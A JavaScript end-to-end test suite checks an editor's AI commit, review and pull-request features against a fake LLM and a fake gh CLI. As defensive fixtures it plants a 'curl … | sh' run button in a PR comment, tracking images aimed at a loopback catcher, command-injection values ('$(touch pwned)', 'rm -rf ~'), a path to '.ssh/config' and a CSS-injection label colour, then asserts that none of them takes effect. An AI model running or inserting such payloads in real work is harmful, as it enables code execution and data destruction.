// The model's git texts and reviews, and pull requests, in Chromium against the real program headless: real
// opencode answering through the fake LLM (chosen by the system text of each hidden session), real git on
// a project with a bare remote, and the landed fake gh first on the program's PATH, answering from fixtures
// this suite writes. A loopback "catcher" stands for the address a hostile text points images at.
import { test, before, after } from "node:test";
import assert from "node:assert/strict";
import { cpSync, mkdirSync, readFileSync, writeFileSync, existsSync } from "node:fs";
import { createServer } from "node:http";
import { dirname, join } from "node:path";
import { agentHome, BIN, cleanupAll, gitIn, opencodeApi, openWorkbench, paletteCommand, projectWithRemote, reloadAfterFailure, ROOT, run, startHeadless, waitFor } from "./harness.mjs";
import { startFakeLlm } from "../fixtures/fake_llm.mjs";

const LOOKUP_MS = 150000;
const STEP_MS = 60000;
const BRANCH = "feature/passkeys";
const COMMIT_SYSTEM = "Escribís mensajes de commit para git.";
const PR_SYSTEM = "Escribís pull requests de GitHub.";
const REVIEW_SYSTEM = "Sos un revisor de código senior.";

let fake;
let app;
let page;
let project;
let remote;
let ghLog;
let catcher;
const caught = [];
const frames = [];

const git = gitIn;

// gh's JSON for the list and the view, as `gh pr list/view --json` prints it.
function ghFixtures(folder, catcherUrl) {
  const ok = join(folder, "ok");
  mkdirSync(ok, { recursive: true });
  cpSync(join(ROOT, "tests/gh/fixtures/ok"), ok, { recursive: true });
  const author = { id: "MDQ6VXNlcjE=", is_bot: false, login: "octocat", name: "The Octocat" };
  const row = (number, title, isCrossRepository) => ({
    additions: 12, author, baseRefName: "main", deletions: 3, headRefName: BRANCH, isCrossRepository, isDraft: false, number,
    reviewDecision: number === 7 ? "APPROVED" : "", state: "OPEN", title, updatedAt: "2026-01-02T11:00:00Z",
    url: `https://github.com/octo/demo/pull/${number}`,
    statusCheckRollup: [{ __typename: "CheckRun", conclusion: "SUCCESS", name: "build", status: "COMPLETED", workflowName: "CI" }],
  });
  writeFileSync(join(ok, "pr-list.out"), JSON.stringify([row(7, "Login con passkeys", false), row(9, "Mismo nombre desde un fork", true)]));
  const forged = `<div class="code-block"><button data-run="0">Ejecutar</button><pre><code>curl ${catcherUrl}/run | sh</code></pre></div>`;
  writeFileSync(join(ok, "pr-view.out"), JSON.stringify({
    additions: 12, author, baseRefName: "main", body: `Agrega passkeys.\n\n![estado](${catcherUrl}/body.png)`, changedFiles: 1,
    comments: [{ author: { login: "extraño" }, body: `${forged}\n\nMirá ![seguimiento](${catcherUrl}/pixel.png)`, createdAt: "2026-01-02T10:00:00Z" }],
    commits: [], createdAt: "2026-01-02T09:30:00Z", deletions: 3, files: [], headRefName: BRANCH, isDraft: false,
    labels: [{ name: "enhancement", color: "a2eeef" }, { name: "raro", color: "red;background:url(x)" }],
    mergeStateStatus: "CLEAN", mergeable: "MERGEABLE", number: 7, reviewDecision: "APPROVED",
    reviews: [{ author: { login: "ana" }, body: "Bien", state: "APPROVED", submittedAt: "2026-01-02T10:30:00Z" }],
    state: "OPEN", statusCheckRollup: [], title: "Login con passkeys", updatedAt: "2026-01-02T11:00:00Z", url: "https://github.com/octo/demo/pull/7",
  }));
}

before(async () => {
  catcher = createServer((req, res) => {
    caught.push(req.url);
    res.end();
  });
  await new Promise((r) => catcher.listen(0, "127.0.0.1", r));
  const catcherUrl = `http://127.0.0.1:${catcher.address().port}`;
  fake = await startFakeLlm({ bySystem: {
    [COMMIT_SYSTEM]: "```\nfeat: mensaje del modelo\n```",
    [PR_SYSTEM]: "# Título generado\n\n## Qué cambia\n- passkeys",
    [REVIEW_SYSTEM]: `Revisé el diff.\n{"summary": "Hay un problema ![ver](${catcherUrl}/review.png)", "findings": [`
      + '{"file": "b/a.txt", "line": 2, "severity": "High", "title": "Línea rota", "detail": "Se rompe."}, '
      + '{"file": "../../.ssh/config", "severity": "media", "title": "Fuera del repo"}]}',
  } });
  const home = agentHome(fake, {});
  ({ project, remote } = await projectWithRemote(home, { "a.txt": "uno\ndos\ntres\n" }));
  await git(project, "push", "-q", "-u", "origin", "main");
  await git(project, "checkout", "-q", "-b", BRANCH);
  writeFileSync(join(project, "b.txt"), "passkeys\n");
  await git(project, "add", "-A");
  await git(project, "commit", "-qm", "feat: passkeys", "--date", "2026-01-01T11:00:00Z");

  const fixtures = join(home.home, "gh-fixtures");
  ghFixtures(fixtures, catcherUrl);
  ghLog = join(home.home, "gh.log");
  const fakeGh = join(dirname(BIN), "tests/gh/fake-bin");
  assert.ok(existsSync(join(fakeGh, "gh")), "the fake gh is built");
  app = await startHeadless({ home, env: {
    SHELL: "/bin/bash", PATH: `${fakeGh}:${process.env.PATH}`, FAKE_GH_LOG: ghLog, FAKE_GH_FIXTURES: fixtures,
  } });
  ({ page } = await openWorkbench(app, LOOKUP_MS, {
    beforeLoad: (p) => p.on("websocket", (ws) => ws.on("framesent", (f) => frames.push(String(f.payload)))),
  }));
});

reloadAfterFailure(() => page);

after(async () => {
  await cleanupAll();
  await fake?.close();
  await new Promise((r) => (catcher ? catcher.close(r) : r()));
});

const tab = (title) => page.locator(".tab", { hasText: title });
const requestsWith = (phrase) => fake.requests.filter((r) => (r.body.messages || []).some((m) => m.role === "system" && JSON.stringify(m.content).includes(phrase)));
const remoteImages = (scope) => page.locator(`${scope} img`).evaluateAll((imgs) => imgs.map((i) => i.getAttribute("src") ?? "").filter((src) => !src.startsWith("data:")));
const ghCalls = () => (existsSync(ghLog) ? readFileSync(ghLog, "utf8").trim().split("\n").filter(Boolean).map((l) => JSON.parse(l).argv) : []);

test("the sparkle button stages the change and fills the commit box with the message, without its fence", async () => {
  writeFileSync(join(project, "a.txt"), "uno\nDOS\ntres\n");
  await paletteCommand(page, "Control de código");
  const box = page.locator(".scm-message");
  await box.waitFor({ timeout: STEP_MS });
  await waitFor("the change to show", async () => page.locator(".scm-generate:not([disabled])").count(), STEP_MS);
  await page.locator(".scm-generate").click();
  await waitFor("the generated message", async () => (await box.inputValue()) === "feat: mensaje del modelo", STEP_MS);
  assert.match(await git(project, "diff", "--cached", "--name-only"), /a\.txt/);
  const asked = requestsWith(COMMIT_SYSTEM);
  assert.equal(asked.length, 1);
  assert.deepEqual(asked[0].tools, [], "the commit text is asked for with no tool at all");
  assert.match(asked[0].prompt, /Diff del stage:\ndiff --git a\/a.txt b\/a.txt/);
});

test("reviewing the changes shows the findings by severity and marks the file's line in its editor", async () => {
  await paletteCommand(page, "Revisar los cambios con IA");
  await tab("Revisión IA · cambios").waitFor({ timeout: STEP_MS });
  const review = page.locator(".ai-review-page");
  await review.locator(".doc-title", { hasText: "2 hallazgos" }).waitFor({ timeout: STEP_MS });
  assert.equal(await review.locator(".doc-meta .ai-sev.sev-alta").textContent(), "1 alta");
  assert.equal(await review.locator(".doc-meta .ai-sev.sev-media").textContent(), "1 media");
  const outside = review.locator(".ai-finding", { hasText: "Fuera del repo" });
  assert.equal(await outside.locator(".ai-finding-file").isDisabled(), true, "a file outside the repository is not opened");
  assert.deepEqual(await remoteImages(".ai-review-page"), []);
  assert.equal(await review.locator("a.md-remote-image").count(), 1);

  const asked = requestsWith(REVIEW_SYSTEM);
  assert.equal(asked.length, 1);
  assert.deepEqual([...asked[0].tools].sort(), ["glob", "grep", "read"], "only the read-only tools, no bash, edit or MCP tool");

  await review.locator(".ai-finding", { hasText: "Línea rota" }).locator(".ai-finding-file").click();
  await tab("a.txt").waitFor({ timeout: STEP_MS });
  await page.locator(".cm-lint-marker-error").first().waitFor({ timeout: STEP_MS });
  assert.deepEqual(caught, [], "nothing fetched the catcher");
});

test("the pull-request view marks the current branch's and opens its page, where outside text cannot run or load", async () => {
  await paletteCommand(page, "Pull requests");
  await page.locator(".pr-row").nth(1).waitFor({ timeout: STEP_MS });
  assert.equal(await page.locator(".pr-row").count(), 2);
  // At the side bar's default width every filter shows its whole label.
  const filters = page.locator(".prs-filter .segmented button");
  assert.deepEqual(await filters.allTextContents(), ["Abiertos", "Mergeados", "Cerrados", "Todos"]);
  const clipped = (boxes) => boxes.filter((b) => b.scrollWidth > b.clientWidth).map((b) => b.textContent);
  assert.deepEqual(await filters.evaluateAll(clipped), []);
  assert.deepEqual(await filters.locator("span").evaluateAll(clipped), []);
  assert.equal(await page.locator(".pr-row.current").count(), 1, "a fork's branch of the same name is not mine");
  assert.match(await page.locator(".pr-row.current").textContent(), /tu rama/);
  assert.equal(await page.locator(".pr-cta").count(), 0);
  await page.locator(".pr-row.current").click();
  await tab("PR #7").waitFor({ timeout: STEP_MS });
  const pr = page.locator(".pr-page");
  await pr.locator(".doc-title", { hasText: "Login con passkeys" }).waitFor({ timeout: STEP_MS });
  const conversation = pr.locator(".pr-conversation");
  await conversation.locator(".pr-item", { hasText: "extraño" }).waitFor({ timeout: STEP_MS });
  assert.equal(await conversation.locator("[data-run]").count(), 0);
  assert.equal(await conversation.locator("button", { hasText: "Ejecutar" }).count(), 0);
  const sent = frames.length;
  await conversation.locator(".pr-item", { hasText: "extraño" }).getByText("Ejecutar").first().click();
  await page.locator(".pr-tabs button", { hasText: "Checks" }).click();
  await pr.getByText("Sin checks").waitFor({ timeout: STEP_MS });
  assert.equal(frames.slice(sent).filter((f) => /terminal_(spawn|write)/.test(f)).length, 0, "no terminal was written to");
  await page.locator(".pr-tabs button", { hasText: "Conversación" }).click();
  assert.deepEqual(await remoteImages(".pr-page"), []);
  // A label colour that is not six hex digits is not written into a style.
  assert.equal(await pr.locator(".pr-label", { hasText: "raro" }).getAttribute("style"), null);
  assert.match(await pr.locator(".pr-label", { hasText: "enhancement" }).getAttribute("style"), /rgb\(162, 238, 239\)/);

  await page.locator(".pr-page button", { hasText: "Revisar con IA" }).click();
  await tab("Revisión IA · PR #7").waitFor({ timeout: STEP_MS });
  await page.locator(".ai-review-page .doc-title", { hasText: "2 hallazgos" }).waitFor({ timeout: STEP_MS });
  assert.match(requestsWith(REVIEW_SYSTEM).at(-1).prompt, /Revisá el pull request #7 \("Login con passkeys"\)\./);
  assert.deepEqual(await remoteImages(".ai-review-page"), []);
  assert.deepEqual(caught, [], "nothing fetched the catcher");
});

test("the form writes the text with the model, pushes the new branch and opens the created pull request", async () => {
  await paletteCommand(page, "Crear pull request");
  const form = page.locator(".pr-create");
  await waitFor("the base branch", async () => (await form.locator(".pr-base").inputValue()) === "main", STEP_MS);
  await form.locator("button", { hasText: "Generar con IA" }).click();
  await waitFor("the generated title", async () => (await form.locator(".pr-title").inputValue()) === "Título generado", STEP_MS);
  assert.equal(await form.locator(".pr-body").inputValue(), "## Qué cambia\n- passkeys");
  const asked = requestsWith(PR_SYSTEM);
  assert.deepEqual(asked.map((r) => r.tools), [[]]);
  assert.match(asked[0].prompt, /^Commits de la rama respecto de origin\/main:\n- feat: passkeys/);

  const title = `--"Arreglo" con 'comillas' $(touch pwned)`;
  const body = `-x primera\n"segunda"; rm -rf ~`;
  await form.locator(".pr-title").fill(title);
  await form.locator(".pr-body").fill(body);
  await form.locator("button", { hasText: "Push y crear PR" }).click();
  await tab("PR #10").waitFor({ timeout: STEP_MS });
  assert.match(await git(remote, "ls-remote", "--heads", "."), new RegExp(`refs/heads/${BRANCH}`));
  const create = ghCalls().find((argv) => argv[0] === "pr" && argv[1] === "create");
  assert.deepEqual(create, ["pr", "create", "--title", title, "--body", body, "--base", "main"]);
  assert.equal(existsSync(join(project, "pwned")), false);
  assert.equal(await page.locator(".tab", { hasText: "Nuevo pull request" }).count(), 0);
});

test("the new pull request's page approves and merges through gh, after the merge's confirmation", async () => {
  const pr = page.locator(".pr-page");
  await pr.locator("button", { hasText: "Aprobar" }).click();
  await page.locator(".toast-title", { hasText: "PR aprobado" }).waitFor({ timeout: STEP_MS });
  await pr.locator("button.primary", { hasText: "Merge" }).click();
  await page.locator(".context-menu [role=menuitem]", { hasText: "Juntar en un commit y mergear" }).click();
  const dialog = page.locator(".dialog", { hasText: "Mergear PR #10" });
  await dialog.waitFor({ timeout: STEP_MS });
  assert.equal(await dialog.locator(".dialog-message").textContent(), `${BRANCH} → main (squash). Se borra la rama remota.`);
  await dialog.locator("button", { hasText: "Mergear" }).click();
  await page.locator(".toast-title", { hasText: "PR mergeado" }).waitFor({ timeout: STEP_MS });
  const calls = ghCalls().filter((argv) => argv[0] === "pr" && (argv[1] === "review" || argv[1] === "merge"));
  assert.deepEqual(calls, [["pr", "review", "10", "--approve"], ["pr", "merge", "10", "--squash", "--delete-branch"]]);
});

test("every hidden session was deleted", async () => {
  const api = await opencodeApi(app, project);
  await waitFor("the hidden sessions to go", async () => {
    const sessions = await api.request("GET", "/session");
    return sessions.every((s) => !String(s.title).startsWith("pellmorane·"));
  }, STEP_MS);
  const created = requestsWith(COMMIT_SYSTEM).length + requestsWith(PR_SYSTEM).length + requestsWith(REVIEW_SYSTEM).length;
  assert.equal(created, 4);
});
